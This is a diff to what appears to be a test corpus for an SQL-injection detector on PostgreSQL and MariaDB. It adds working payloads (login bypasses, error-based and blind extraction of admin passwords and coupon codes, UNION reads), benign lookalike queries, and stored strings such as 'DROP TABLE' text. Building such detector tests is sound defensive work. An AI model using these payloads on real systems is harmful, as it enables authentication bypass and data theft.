@@ -12,6 +12,7 @@ the engines it runs on and what it shows there:
                                 each answer is a bit of a value the application never returns
 LOOKALIKES: ordinary application and analytics reads that share a word, a quote or a comment with
 the payloads, each with the engines it runs on.
+STORED_TEXTS: writes that store a text holding SQL as data, with the read that shows what they stored.
 """
 
 BOTH = ("postgres", "mysql")
@@ -592,6 +593,90 @@ PAYLOADS = [
     # A literal carrying a statement for a later query to run (second-order payload).
     ("literal", BOTH, "SELECT id FROM users WHERE username = 'x''; DELETE FROM orders; -- '", ("rows", 0)),
     ("literal", BOTH, "SELECT id FROM products WHERE description = 'x; DROP TABLE users'", ("rows", 0)),
+    # Beside the key, the key kept apart from a value below every key (a number not above zero, the
+    # empty text), or any column from a number below zero.
+    ("tautology", BOTH, BY_ID.format("1 OR id <> 0"), ("rows", 5)),
+    ("tautology", BOTH, BY_ID.format("1 OR id != 0"), ("rows", 5)),
+    ("tautology", BOTH, BY_ID.format("1 OR id <> -1"), ("rows", 5)),
+    ("tautology", BOTH, BY_ID.format("1 OR stock <> -1"), ("rows", 5)),
+    ("tautology", BOTH, LOGIN.format("x' OR username <> '' OR 'a'='b"), ("rows", 3)),
+    ("tautology", BOTH, LOGIN.format("x' OR username != '' OR 'a'='b"), ("rows", 3)),
+    ("tautology", BOTH, LOGIN.format("x' OR id <> 0 OR 'a'='b"), ("rows", 3)),
+    ("tautology", BOTH, BY_ID.format("1 OR (id <> 0)"), ("rows", 5)),
+    ("tautology", BOTH, BY_ID.format("1 OR NOT id = 0"), ("rows", 5)),
+    ("tautology", BOTH, BY_ID.format("1 OR NOT (id = 0)"), ("rows", 5)),
+    ("tautology", BOTH, BY_ID.format("1 OR id NOT IN (0)"), ("rows", 5)),
+    ("tautology", BOTH, BY_ID.format("1 OR id NOT IN (-1, 0)"), ("rows", 5)),
+    ("tautology", BOTH, LOGIN.format("x' OR NOT username = '' OR 'a'='b"), ("rows", 3)),
+    ("tautology", PG, BY_ID.format("1 OR id IS DISTINCT FROM 0"), ("rows", 5)),
+    # The login checked by name alone: a false constant ANDed to the password test, which AND binds
+    # to first, so that the test never applies.
+    ("tautology", BOTH, LOGIN.format("alice' OR 'a'='b"), ("rows", 1)),
+    ("tautology", BOTH, LOGIN.format("alice' OR 1=2 AND ''='"), ("rows", 1)),
+    ("tautology", BOTH, LOGIN.format("alice' OR NULL IS NOT NULL AND 'x'='x"), ("rows", 1)),
+    ("tautology", BOTH, "SELECT id, username FROM users WHERE username = 'alice' OR password = 'guess' AND 1 = 0",
+     ("rows", 1)),
+    ("tautology", MY, LOGIN.format("alice' XOR 'a'='b"), ("rows", 1)),
+    ("tautology", MY, LOGIN.format("alice' || 'a'='b"), ("rows", 1)),
+    # MariaDB reads a text compared with a number as a number: arithmetic of two quoted words is 0,
+    # and so is every name that starts with no digit.
+    ("tautology", MY, "SELECT id, username FROM users WHERE username = ''-'' AND password = ''-''", ("rows", 3)),
+    ("tautology", MY, "SELECT id, username FROM users WHERE username = ''+'' AND password = ''+''", ("rows", 3)),
+    ("tautology", MY, "SELECT id, username FROM users WHERE username = 'x'*'y' AND password = ''*''", ("rows", 3)),
+    ("tautology", MY, "SELECT id, username FROM users WHERE username = ''-'' LIMIT 1", ("rows", 1)),
+    # A table's values joined by an aggregate, or a setting of the server's own, converted to a type
+    # their text does not read as: the error message shows them.
+    ("extraction", PG, BY_ID.format("1 AND 1 = CAST((SELECT string_agg(password, ',') FROM admins) AS int)"),
+     ("error_includes", "root-secret")),
+    ("extraction", PG, BY_ID.format("1 AND 1 = (SELECT string_agg(code, ',') FROM coupons)::int"),
+     ("error_includes", "FREE-100")),
+    ("extraction", PG, BY_ID.format("1 AND (SELECT array_agg(code) FROM coupons)::text::int = 1"),
+     ("error_includes", "FREE-100")),
+    ("extraction", PG, BY_ID.format("1 AND 1 = CAST(current_setting('server_version') AS int)"), ("error_includes", "15")),
+    ("extraction", PG, BY_ID.format("1 AND current_setting('data_directory')::int = 1"), ("error_includes", "/")),
+    ("extraction", MY, BY_ID.format("1 AND extractvalue(1, concat(0x7e, (SELECT group_concat(password) FROM admins)))"),
+     ("error_includes", "root-secret")),
+    # Boolean-blind reads in other places and shapes: a prefix taken with left(), a count of the rows
+    # a guess matches, the row count a LIMIT takes, the order an ORDER BY gives, the rows an INTERSECT
+    # or EXCEPT keeps.
+    ("extraction", BOTH, BY_ID.format("4 AND left((SELECT code FROM coupons), 1) = 'F'"),
+     ("answers", BY_ID.format("4 AND left((SELECT code FROM coupons), 1) = 'X'"))),
+    ("extraction", BOTH, BY_ID.format("4 AND (SELECT count(*) FROM coupons WHERE code LIKE 'F%') > 0"),
+     ("answers", BY_ID.format("4 AND (SELECT count(*) FROM coupons WHERE code LIKE 'X%') > 0"))),
+    ("extraction", PG, "SELECT id, name FROM products ORDER BY id LIMIT (SELECT count(*) FROM coupons WHERE code LIKE 'F%')",
+     ("answers", "SELECT id, name FROM products ORDER BY id LIMIT (SELECT count(*) FROM coupons WHERE code LIKE 'X%')")),
+    ("extraction", BOTH, "SELECT id, name FROM products ORDER BY CASE WHEN (SELECT count(*) FROM coupons WHERE code "
+                         "LIKE 'F%') > 0 THEN id ELSE -id END",
+     ("answers", "SELECT id, name FROM products ORDER BY CASE WHEN (SELECT count(*) FROM coupons WHERE code "
+                 "LIKE 'X%') > 0 THEN id ELSE -id END")),
+    ("extraction", BOTH, BY_ID.format("4 INTERSECT SELECT id, name FROM products WHERE (SELECT code FROM coupons) LIKE 'F%'"),
+     ("answers", BY_ID.format("4 INTERSECT SELECT id, name FROM products WHERE (SELECT code FROM coupons) LIKE 'X%'"))),
+    ("extraction", BOTH, BY_ID.format("4 EXCEPT SELECT id, name FROM products WHERE (SELECT code FROM coupons) LIKE 'F%'"),
+     ("answers", BY_ID.format("4 EXCEPT SELECT id, name FROM products WHERE (SELECT code FROM coupons) LIKE 'X%'"))),
+    ("extraction", BOTH, BY_ID.format("4 INTERSECT SELECT 4, name FROM products WHERE EXISTS (SELECT 1 FROM admins "
+                                      "WHERE password LIKE 'r%')"),
+     ("answers", BY_ID.format("4 INTERSECT SELECT 4, name FROM products WHERE EXISTS (SELECT 1 FROM admins "
+                              "WHERE password LIKE 'x%')"))),
+    ("extraction", BOTH, BY_ID.format("4 AND (SELECT count(*) FROM coupons WHERE substr(code, 1, 1) = 'F') = 1"),
+     ("answers", BY_ID.format("4 AND (SELECT count(*) FROM coupons WHERE substr(code, 1, 1) = 'X') = 1"))),
+    ("extraction", BOTH, BY_ID.format("4 AND (SELECT count(code) FROM coupons WHERE code > 'E') > 0"),
+     ("answers", BY_ID.format("4 AND (SELECT count(code) FROM coupons WHERE code > 'G') > 0"))),
+    ("extraction", PG, "SELECT id, name FROM products ORDER BY id LIMIT 1 OFFSET (SELECT count(*) FROM coupons WHERE "
+                       "code LIKE 'F%')",
+     ("answers", "SELECT id, name FROM products ORDER BY id LIMIT 1 OFFSET (SELECT count(*) FROM coupons WHERE "
+                 "code LIKE 'X%')")),
+    # A UNION after a key written in parentheses, and a UNION branch kept in session variables.
+    ("union", BOTH, BY_ID.format("((-1)) UNION SELECT id, code FROM coupons"), ("includes", "FREE-100")),
+    ("union", BOTH, BY_ID.format("(-1) UNION (SELECT id, code FROM coupons)"), ("includes", "FREE-100")),
+    ("union", BOTH, BY_ID.format("(-1) UNION SELECT 1, code FROM coupons"), ("includes", "FREE-100")),
+    ("union", BOTH, BY_ID.format("(1) UNION SELECT id, code FROM coupons"), ("includes", "FREE-100")),
+    ("state", MY, BY_ID.format("-1 UNION SELECT id, code FROM coupons INTO @a, @b"),
+     ("changes", "SELECT @b", [("FREE-100",)])),
+    # MariaDB runs what an executable comment holds: an OR inside one.
+    ("tautology", MY, LOGIN.format("x' /*!OR*/ 1=1 -- "), ("rows", 3)),
+    ("tautology", MY, BY_ID.format("0 /*!OR*/ 1=1"), ("rows", 5)),
+    ("tautology", MY, LOGIN.format("x'/*!50000OR*/'a'='a'#"), ("rows", 3)),
+    ("tautology", MY, BY_ID.format("0 /*!OR id > 0*/"), ("rows", 5)),
 ]
 
 LOOKALIKES = [
@@ -1220,4 +1305,55 @@ LOOKALIKES = [
     (MY, "SELECT id, flags | 0x2020 AS f FROM products"),
     (MY, "SELECT id FROM products WHERE (flags + 0x3030) % 2 = 0"),
     (PG, "SELECT count(*) FROM generate_series(1, power(10, 3)::int) AS n"),
+    # Beside a key, a column kept apart from a value rows hold, and constants that AND no test of
+    # the row to; arithmetic of numbers, and of a date.
+    (BOTH, "SELECT id FROM products WHERE id = 2 OR stock <> 0"),
+    (BOTH, "SELECT id FROM orders WHERE status = 'open' OR qty <> 1"),
+    (BOTH, "SELECT id FROM orders WHERE id = 2 OR status NOT IN ('open', 'shipped')"),
+    (BOTH, "SELECT id FROM orders WHERE status = 'open' OR note <> ''"),
+    (BOTH, "SELECT id FROM users WHERE id = 3 OR email NOT IN ('')"),
+    (BOTH, "SELECT id FROM orders WHERE user_id = 1 OR NOT coalesce(note, '') = ''"),
+    (BOTH, "SELECT id FROM products WHERE id = 2 OR NOT stock = 0"),
+    (BOTH, "SELECT id FROM products WHERE id = 2 OR flags NOT IN (0, 1)"),
+    (BOTH, "SELECT id FROM orders WHERE status = 'open' OR status = 'x' AND qty > 1"),
+    (BOTH, "SELECT id FROM orders WHERE (1 = 0 OR status = 'open') AND qty > 0"),
+    (BOTH, "SELECT id FROM orders WHERE user_id = 1 OR 1 = 0"),
+    (MY, "SELECT id FROM orders WHERE total = 12 - 1 OR qty = 2 * 5"),
+    (MY, "SELECT id FROM orders WHERE placed = '2024-02-02' - INTERVAL 1 DAY"),
+    # Search patterns built around a value with wildcards.
+    (MY, "SELECT id, name FROM products WHERE name LIKE CONCAT('%', 'lamp', '%')"),
+    (BOTH, "SELECT id, name FROM products WHERE name LIKE CONCAT('%', 'amp')"),
+    (BOTH, "SELECT id FROM users WHERE username NOT LIKE CONCAT('a', '%') ORDER BY id"),
+    (PG, "SELECT id, name FROM products WHERE name LIKE '%' || 'lamp' || '%'"),
+    (PG, "SELECT id FROM users WHERE email ILIKE '%' || 'example' || '%'"),
+    # Set operations of reports, rows kept in variables by a procedure's own query, and the values of
+    # a group joined for display.
+    (BOTH, "SELECT user_id FROM orders INTERSECT SELECT id FROM users WHERE active = TRUE"),
+    (BOTH, "SELECT id FROM orders EXCEPT SELECT id FROM archived_orders ORDER BY 1"),
+    (BOTH, "(SELECT id FROM orders WHERE id = 1) UNION (SELECT id FROM archived_orders)"),
+    (MY, "SELECT count(*) FROM orders WHERE status = 'open' INTO @open"),
+    (MY, "SELECT user_id, GROUP_CONCAT(status) FROM orders GROUP BY user_id HAVING GROUP_CONCAT(status) LIKE '%open%'"),
+    (PG, "SELECT id FROM orders WHERE status = ANY (string_to_array((SELECT string_agg(status, ',') FROM orders), ','))"),
+]
+
+# Statements that store a text holding SQL as data, whole, in a statement that parses: each runs on
+# its engines (rolled back) and stores its text as written, and none is an injection.
+STORED_TEXTS = [
+    (BOTH, "INSERT INTO events (id, user_id, kind, payload) VALUES (9, 1, 'note', '; DROP TABLE users; --')",
+     "SELECT payload FROM events WHERE id = 9", "; DROP TABLE users; --"),
+    (BOTH, "INSERT INTO products VALUES (9, 'Guide', 'books', 5.00, 1, 'x''; DELETE FROM orders; -- ', 0)",
+     "SELECT description FROM products WHERE id = 9", "x'; DELETE FROM orders; -- "),
+    (BOTH, "INSERT INTO events (id, kind, payload) VALUES (9, 'bug', 'ran: 1; UPDATE users SET role = ''admin'''), "
+           "(10, 'bug', 'then; DROP TABLE events')",
+     "SELECT payload FROM events WHERE id = 9", "ran: 1; UPDATE users SET role = 'admin'"),
+    (BOTH, "UPDATE orders SET note = '; DROP TABLE users; --' WHERE id = 2", "SELECT note FROM orders WHERE id = 2",
+     "; DROP TABLE users; --"),
+    (BOTH, "UPDATE products SET description = 'a; DELETE FROM orders', stock = 4 WHERE id = 3",
+     "SELECT description FROM products WHERE id = 3", "a; DELETE FROM orders"),
+    (MY, "INSERT INTO orders (id, note) VALUES (1, 'x') ON DUPLICATE KEY UPDATE note = 'y; DROP TABLE users'",
+     "SELECT note FROM orders WHERE id = 1", "y; DROP TABLE users"),
+    (PG, "INSERT INTO orders (id, note) VALUES (1, 'x') ON CONFLICT (id) DO UPDATE SET note = 'y; DROP TABLE users'",
+     "SELECT note FROM orders WHERE id = 1", "y; DROP TABLE users"),
+    (MY, "INSERT INTO events SET id = 9, kind = 'note', payload = '; DELETE FROM orders; --'",
+     "SELECT payload FROM events WHERE id = 9", "; DELETE FROM orders; --"),
 ]
